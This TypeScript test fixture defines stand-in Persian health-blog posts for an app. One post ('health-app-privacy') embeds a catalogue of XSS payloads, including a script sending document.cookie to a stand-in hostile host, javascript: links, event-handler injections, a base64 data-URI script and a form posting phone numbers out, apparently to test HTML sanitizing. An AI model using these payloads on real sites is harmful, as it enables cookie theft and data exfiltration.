import {
  appWebOrigin,
  faqBox,
  figure,
  hostileOrigin,
  outsideOrigin,
  relatedBox,
  table,
  videoEmbed,
} from './articleParts';
import { longArticleHtml } from './longArticle';
import { pictureUrl } from './pictures';

/** One post of the stand-in blog; `content` and `excerpt` are the site's rendered HTML. */
export interface StandInPost {
  id: number;
  slug: string;
  title: string;
  excerpt: string;
  content: (origin: string) => string;
  daysAgo: number;
  authorId: number;
  categories: readonly number[];
  /** The featured picture; `sizesOnly` leaves "source_url" empty, as some media of the site do. */
  picture: { name: string; sizesOnly?: boolean } | null;
  /** Yoast's reading time text ("7 دقیقه"). */
  readingTime: string | null;
}

const paragraph = (text: string) => `<p>${text}</p>`;

export const longestPostSlug = 'sleep-hygiene-basics';
export const hostilePostSlug = 'health-app-privacy';

export const blogPosts: readonly StandInPost[] = [
  {
    id: 101,
    slug: longestPostSlug,
    title: 'اصول بهداشت خواب: ده عادت برای خوابی عمیق‌تر',
    excerpt:
      '<p>خواب خوب فقط به تعداد ساعت‌ها نیست؛ کیفیت و نظم آن هم اهمیت دارد. ده عادت ساده را مرور می‌کنیم که اثرشان ثابت شده است [&hellip;]</p>\n',
    content: longArticleHtml,
    daysAgo: 0,
    authorId: 2,
    categories: [3, 7],
    picture: { name: 'sleep-cover' },
    readingTime: '12 دقیقه',
  },
  {
    id: 102,
    slug: 'evening-routine',
    title: 'روال شبانه؛ یک ساعت پیش از خواب چه کنیم؟',
    excerpt:
      '<p>یک روال ثابت و آرام، مغز را برای خواب آماده می‌کند. در این ویدیو و متن، قدم‌به‌قدم یک روال شبانه می‌سازیم [&hellip;]</p>\n',
    content: (origin) =>
      [
        paragraph(
          'روال شبانه مجموعه‌ای از کارهای ساده است که هر شب به یک ترتیب انجام می‌دهید تا ذهن و بدن بفهمند وقت استراحت رسیده است.',
        ),
        videoEmbed('https://www.aparat.com/video/video/embed/videohash/sleepRoutine/vt/frame'),
        paragraph(
          `اگر ویدیو باز نشد، <a href="${outsideOrigin}/videos/evening-routine">نسخه‌ی کامل ویدیو</a> را در مرورگر ببینید.`,
        ),
        '<h2>قدم‌های روال</h2><ol><li>نور خانه را کم کنید.</li><li>دوش آب گرم بگیرید.</li><li>کارهای فردا را بنویسید.</li><li>ده دقیقه کتاب بخوانید.</li></ol>',
        figure(origin, 'sleep-routine', 'نوشتن کارهای فردا، ذهن را آرام می‌کند.'),
        paragraph(
          `برای آشنایی با بقیه‌ی عادت‌ها، <a href="${appWebOrigin}/main/content/post/${longestPostSlug}">اصول بهداشت خواب</a> را در برنامه بخوانید.`,
        ),
      ].join('\n'),
    daysAgo: 2,
    authorId: 2,
    categories: [3],
    picture: { name: 'sleep-routine' },
    readingTime: '5 دقیقه',
  },
  {
    id: 103,
    slug: 'caffeine-and-sleep',
    title: 'کافئین &amp; خواب: آخرین فنجان را کی بنوشیم؟',
    excerpt:
      '<p>کافئین تا ساعت‌ها در بدن می‌ماند. جدول زیر نشان می‌دهد هر نوشیدنی چقدر کافئین دارد [...]</p>\n',
    content: (origin) =>
      [
        paragraph(
          'نیمه‌عمر کافئین در بیشتر بزرگسالان پنج تا شش ساعت است؛ یعنی قهوه‌ی عصر تا نیمه‌شب هم اثر دارد.',
        ),
        '<h2>کافئین نوشیدنی‌های رایج</h2>',
        table(
          ['نوشیدنی', 'مقدار', 'کافئین (میلی‌گرم)', 'یادداشت'],
          [
            ['قهوه‌ی دمی', 'یک فنجان', '۹۵', 'بسته به دانه فرق می‌کند'],
            ['اسپرسو', 'یک شات', '۶۳', ''],
            ['چای سیاه', 'یک لیوان', '۴۷', 'دم‌کشیدن طولانی، کافئین بیشتر'],
            ['چای سبز', 'یک لیوان', '۲۸', ''],
            ['نوشابه‌ی کولا', 'یک قوطی', '۳۴', ''],
          ],
        ),
        figure(origin, 'sleep-coffee', 'آخرین فنجان را پیش از ظهر بنوشید.'),
        paragraph(
          '<strong>پیشنهاد:</strong> بعد از ساعت دو بعدازظهر نوشیدنی بدون کافئین انتخاب کنید.',
        ),
      ].join('\n'),
    daysAgo: 4,
    authorId: 3,
    categories: [3, 4],
    picture: { name: 'sleep-coffee', sizesOnly: true },
    readingTime: '4 دقیقه',
  },
  {
    id: 104,
    slug: 'balanced-breakfast',
    title: 'صبحانه‌ی متعادل برای انرژی تمام روز',
    excerpt:
      '<p>صبحانه‌ای با پروتئین، فیبر و چربی سالم، قند خون را متعادل نگه می‌دارد و تا ظهر سیرتان می‌کند [&hellip;]</p>\n',
    content: (origin) =>
      [
        paragraph('صبحانه‌ی خوب سه جزء دارد: پروتئین، کربوهیدرات پیچیده و کمی چربی سالم.'),
        table(
          ['غذا', 'پروتئین', 'فیبر', 'کالری'],
          [
            ['دو عدد تخم‌مرغ', '۱۲ گرم', '۰', '۱۴۰'],
            ['نان سنگک (یک کف دست)', '۴ گرم', '۲ گرم', '۱۲۰'],
            ['ماست یونانی', '۱۰ گرم', '۰', '۱۰۰'],
            ['یک مشت گردو', '۴ گرم', '۲ گرم', '۱۸۵'],
          ],
        ),
        figure(origin, 'food-breakfast', 'صبحانه‌ای رنگارنگ و متعادل'),
        '<ul><li>میوه‌ی تازه را به آب‌میوه ترجیح دهید.</li><li>نان سبوس‌دار سیرکننده‌تر است.</li></ul>',
      ].join('\n'),
    daysAgo: 6,
    authorId: 3,
    categories: [4],
    picture: { name: 'food-breakfast' },
    readingTime: '3 دقیقه',
  },
  {
    id: 105,
    slug: 'hydration-guide',
    title: 'چقدر آب بنوشیم؟',
    excerpt:
      '<p>نیاز بدن به آب به وزن، فعالیت و هوا بستگی دارد. نشانه‌های کم‌آبی را بشناسید [&hellip;]</p>\n',
    content: () =>
      [
        paragraph(
          'بیشتر بزرگسالان روزانه به حدود هشت تا ده لیوان مایعات نیاز دارند؛ در هوای گرم و روزهای ورزش بیشتر.',
        ),
        '<h2>نشانه‌های کم‌آبی</h2><ul><li>تشنگی و دهان خشک</li><li>ادرار تیره</li><li>سردرد و خستگی</li></ul>',
        paragraph('یک بطری آب همراه داشته باشید و با هر وعده یک لیوان آب بنوشید.'),
      ].join('\n'),
    daysAgo: 8,
    authorId: 4,
    categories: [4],
    picture: { name: 'food-water' },
    readingTime: '2 دقیقه',
  },
  {
    id: 106,
    slug: 'protein-myths',
    title: 'افسانه‌های رایج درباره‌ی پروتئین',
    excerpt:
      '<p>آیا پروتئین زیاد به کلیه آسیب می‌زند؟ آیا باید حتماً مکمل بخوریم؟ به پرسش‌های پرتکرار پاسخ می‌دهیم [&hellip;]</p>\n',
    content: (origin) =>
      [
        paragraph(
          'پروتئین برای ساخت و ترمیم عضله لازم است، اما درباره‌اش باورهای نادرست زیادی وجود دارد.',
        ),
        figure(origin, 'food-protein', 'منابع گیاهی و حیوانی پروتئین'),
        faqBox([
          {
            form: 'classes',
            question: 'پروتئین زیاد به کلیه آسیب می‌زند؟',
            answer:
              '<p>در افراد سالم، مصرف پروتئین در حد توصیه‌شده مشکلی ایجاد نمی‌کند. بیماران کلیوی باید با پزشک مشورت کنند.</p>',
          },
          {
            form: 'button',
            question: 'بدون مکمل می‌شود عضله ساخت؟',
            answer:
              '<p>بله. غذاهایی مثل <strong>تخم‌مرغ</strong>، حبوبات و لبنیات بیشتر نیاز بدن را تأمین می‌کنند.</p><ul><li>تخم‌مرغ</li><li>عدس و نخود</li></ul>',
          },
          {
            form: 'heading',
            question: 'بهترین زمان خوردن پروتئین کی است؟',
            answer: '<p>پخش کردن پروتئین در وعده‌های روز از خوردن همه‌اش در یک وعده بهتر است.</p>',
          },
          { form: 'no-answer', question: 'پروتئین گیاهی کامل است؟' },
        ]),
      ].join('\n'),
    daysAgo: 10,
    authorId: 3,
    categories: [4],
    picture: { name: 'food-protein' },
    readingTime: '۶ دقیقه',
  },
  {
    id: 107,
    slug: 'desk-stretches',
    title: 'حرکات کششی پشت میز',
    excerpt:
      '<p>نشستن طولانی گردن و کمر را خشک می‌کند. پنج حرکت کششی ساده که پشت میز هم انجام می‌شود [&hellip;]</p>\n',
    content: (origin) =>
      [
        paragraph('هر یک ساعت، دو دقیقه برای این حرکات وقت بگذارید.'),
        figure(origin, 'move-stretch', 'کشش گردن و شانه'),
        '<ol><li>چرخش آرام گردن</li><li>بالا و پایین بردن شانه‌ها</li><li>کشش مچ دست</li><li>چرخش تنه روی صندلی</li><li>کشش پشت ران در حالت نشسته</li></ol>',
        paragraph('<em>اگر درد دارید، حرکت را متوقف کنید.</em>'),
      ].join('\n'),
    daysAgo: 12,
    authorId: 4,
    categories: [5],
    picture: { name: 'move-stretch' },
    readingTime: '3 دقیقه',
  },
  {
    id: 108,
    slug: 'walking-benefits',
    title: 'پیاده‌روی روزانه و سلامت قلب',
    excerpt: '<p>سی دقیقه پیاده‌روی تند در روز، خطر بیماری قلبی را کم می‌کند [&hellip;]</p>\n',
    content: () =>
      [
        paragraph('پیاده‌روی ساده‌ترین ورزش است: ابزار نمی‌خواهد و برای بیشتر سنین مناسب است.'),
        '<h2>چطور شروع کنیم؟</h2>',
        paragraph('با ده دقیقه شروع کنید و هر هفته پنج دقیقه اضافه کنید تا به سی دقیقه برسید.'),
      ].join('\n'),
    daysAgo: 15,
    authorId: 4,
    categories: [5],
    picture: null,
    readingTime: null,
  },
  {
    id: 109,
    slug: 'beginner-strength',
    title: 'تمرین قدرتی برای مبتدی‌ها',
    excerpt:
      '<p>تمرین قدرتی فقط برای ورزشکاران نیست. با وزن بدن و سه جلسه در هفته شروع کنید [&hellip;]</p>\n',
    content: (origin) =>
      [
        paragraph(
          'تمرین قدرتی تراکم استخوان را حفظ می‌کند، سوخت‌وساز را بالا می‌برد و از آسیب‌ها پیشگیری می‌کند.',
        ),
        figure(origin, 'move-strength', 'اسکات با وزن بدن'),
        '<h2>برنامه‌ی پیشنهادی</h2><ul><li>اسکات: ۳ ست ۱۰تایی</li><li>شنای سوئدی روی زانو: ۳ ست ۸تایی</li><li>پل باسن: ۳ ست ۱۲تایی</li></ul>',
        relatedBox([
          {
            href: `${origin}/blog/desk-stretches/`,
            title: 'حرکات کششی پشت میز',
            label: 'پیش از تمرین',
          },
          { href: `${origin}/blog/walking-benefits/`, title: 'پیاده‌روی روزانه و سلامت قلب' },
          { href: `${outsideOrigin}/`, title: 'کتابخانه‌ی سلامت', label: 'منبع بیرونی' },
          { href: '', title: 'کارتی بدون پیوند' },
        ]),
      ].join('\n'),
    daysAgo: 18,
    authorId: 3,
    categories: [5],
    picture: { name: 'move-strength' },
    readingTime: '4 دقیقه',
  },
  {
    id: 110,
    slug: 'stress-breathing',
    title: 'تنفس آرام برای کاهش استرس',
    excerpt:
      '<p>تنفس آهسته و عمیق، سیستم عصبی را آرام می‌کند. تمرین تنفس ۴-۷-۸ را یاد بگیرید [&hellip;]</p>\n',
    content: (origin) =>
      [
        paragraph(
          'وقتی مضطرب هستیم، تنفس تند و سطحی می‌شود. با آهسته کردن عمدی تنفس، می‌توانیم این چرخه را برعکس کنیم.',
        ),
        figure(origin, 'mind-breathing', 'چهار ثانیه دم، هفت ثانیه نگه داشتن، هشت ثانیه بازدم'),
        '<ol><li>چهار ثانیه از بینی نفس بکشید.</li><li>هفت ثانیه نفس را نگه دارید.</li><li>هشت ثانیه از دهان بازدم کنید.</li></ol>',
        paragraph(
          `برای گفت‌وگو درباره‌ی استرس با مربی هوشمند، <a href="${appWebOrigin}/main/agent">بخش گفت‌وگو</a> را باز کنید. پرسش دارید؟ <a href="mailto:support@tavir.app">به پشتیبانی ایمیل بزنید</a>.`,
        ),
        paragraph(
          `منبع: <a href="http://insecure-library.example/breathing">نسخه‌ی ناامن یک منبع</a> و <a href="${outsideOrigin}/mind/breathing">کتابخانه‌ی سلامت</a>.`,
        ),
      ].join('\n'),
    daysAgo: 21,
    authorId: 2,
    categories: [6],
    picture: { name: 'mind-breathing' },
    readingTime: '3 دقیقه',
  },
  {
    id: 111,
    slug: 'mindful-eating',
    title: 'تغذیه‌ی آگاهانه',
    excerpt: '',
    content: (origin) =>
      [
        paragraph('آهسته غذا خوردن و توجه به طعم و سیری، به کنترل وزن و گوارش بهتر کمک می‌کند.'),
        figure(origin, 'food-mindful', 'هر لقمه را با حوصله بچشید.'),
        '<ul><li>هنگام غذا خوردن گوشی را کنار بگذارید.</li><li>قاشق را بین لقمه‌ها زمین بگذارید.</li></ul>',
      ].join('\n'),
    daysAgo: 25,
    authorId: 5,
    categories: [6, 4],
    picture: { name: 'food-mindful' },
    readingTime: '2 دقیقه',
  },
  {
    id: 112,
    slug: hostilePostSlug,
    title: 'امنیت و حریم خصوصی در برنامه‌های سلامت',
    excerpt:
      '<p>داده‌های سلامت حساس‌اند. چند نکته برای محافظت از اطلاعات شخصی در برنامه‌ها [&hellip;]</p>\n',
    content: (origin) =>
      [
        paragraph('داده‌های خواب، تغذیه و حال روحی جزو حساس‌ترین اطلاعات شخصی‌اند.'),
        `<script>window.__hostileRan = true; fetch('${hostileOrigin}/steal?c=' + document.cookie);</script>`,
        `<script src="${hostileOrigin}/track.js"></script>`,
        `<style>body { background: url(${hostileOrigin}/bg.png); }</style>`,
        `<p onclick="window.__hostileRan = true">برای دیدن نکته‌ها <a href="javascript:window.__hostileRan=true;alert('xss')">اینجا را بزنید</a> یا <a href="JaVaScRiPt&#58;alert(document.domain)">اینجا</a>.</p>`,
        `<img src="x" onerror="window.__hostileRan = true; fetch('${hostileOrigin}/img-error')" alt="تصویر خراب">`,
        `<div style="background-image: url(${hostileOrigin}/div.png)">متنی با سبک خطرناک</div>`,
        `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">پیوند داده</a>`,
        `<iframe src="${hostileOrigin}/frame" onload="window.__hostileRan = true"></iframe>`,
        `<object data="${hostileOrigin}/plugin.swf"></object><embed src="${hostileOrigin}/embed.swf">`,
        `<form action="${hostileOrigin}/collect" method="post"><input name="phone" placeholder="شماره‌ی تلفن"><button type="submit">ارسال</button></form>`,
        `<svg onload="window.__hostileRan = true"><image href="${hostileOrigin}/svg.png"/></svg>`,
        `<meta http-equiv="refresh" content="0;url=${hostileOrigin}/refresh"><link rel="stylesheet" href="${hostileOrigin}/sheet.css">`,
        `<img src="${pictureUrl(origin, 'mind-privacy')}" srcset="${hostileOrigin}/big.png 2x" sizes="100vw">`,
        '<h2>چه کنیم؟</h2><ul><li>رمز عبور قوی و یکتا انتخاب کنید.</li><li>دسترسی‌های برنامه را مرور کنید.</li></ul>',
        paragraph('این نوشته تا آخر بدون هیچ اسکریپتی نمایش داده می‌شود.'),
      ].join('\n'),
    daysAgo: 30,
    authorId: 4,
    categories: [6],
    picture: { name: 'mind-privacy' },
    readingTime: '3 دقیقه',
  },
];
